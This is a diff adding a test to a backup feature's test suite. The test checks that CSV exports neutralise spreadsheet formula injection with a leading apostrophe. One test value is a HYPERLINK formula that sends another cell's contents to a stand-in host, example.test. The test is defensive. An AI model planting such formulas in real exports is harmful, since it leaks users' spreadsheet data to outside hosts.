@@ -196,6 +196,28 @@ describe('createBackup', () => {
     expect(rows.slice(1).map(([, , text]) => text)).toEqual(texts.map(([text]) => text));
   });
 
+  it('writes a cell a spreadsheet would run as a formula with a leading apostrophe, and no other', async () => {
+    // Each moment's text, and its cell as the CSV holds it.
+    const cells: [string, string][] = [
+      ['=HYPERLINK("http://example.test/?q="&A1,"open")', `'=HYPERLINK("http://example.test/?q="&A1,"open")`],
+      ['+1 for the sunshine', "'+1 for the sunshine"],
+      ['-5 degrees and still out', "'-5 degrees and still out"],
+      ['@home all day', "'@home all day"],
+      ['\t=1+1', "'\t=1+1"],
+      ['\r=1+1', "'\r=1+1"],
+      ['2 + 2 = 4, -1, @noon', '2 + 2 = 4, -1, @noon'],
+      ["'already marked", "'already marked"],
+      ['', ''],
+    ];
+    const user = await signUp();
+    for (const [index, [text]] of cells.entries()) await moment(user, `2026-06-${10 + index}`, text);
+    await createBackup(user, { type: 'csv' });
+    const rows = await csvRows((await mailsTo(user.email))[0]);
+    expect(rows.slice(1).map(([day, , text]) => [day, text])).toEqual(
+      cells.map(([, cell], index) => [`2026-06-${10 + index}`, cell]),
+    );
+  });
+
   it('refuses a second export of a type within the week, not of the other type', async () => {
     const user = await signUp();
     expect((await createBackup(user, { type: 'csv' })).result).toEqual({ queued: true });
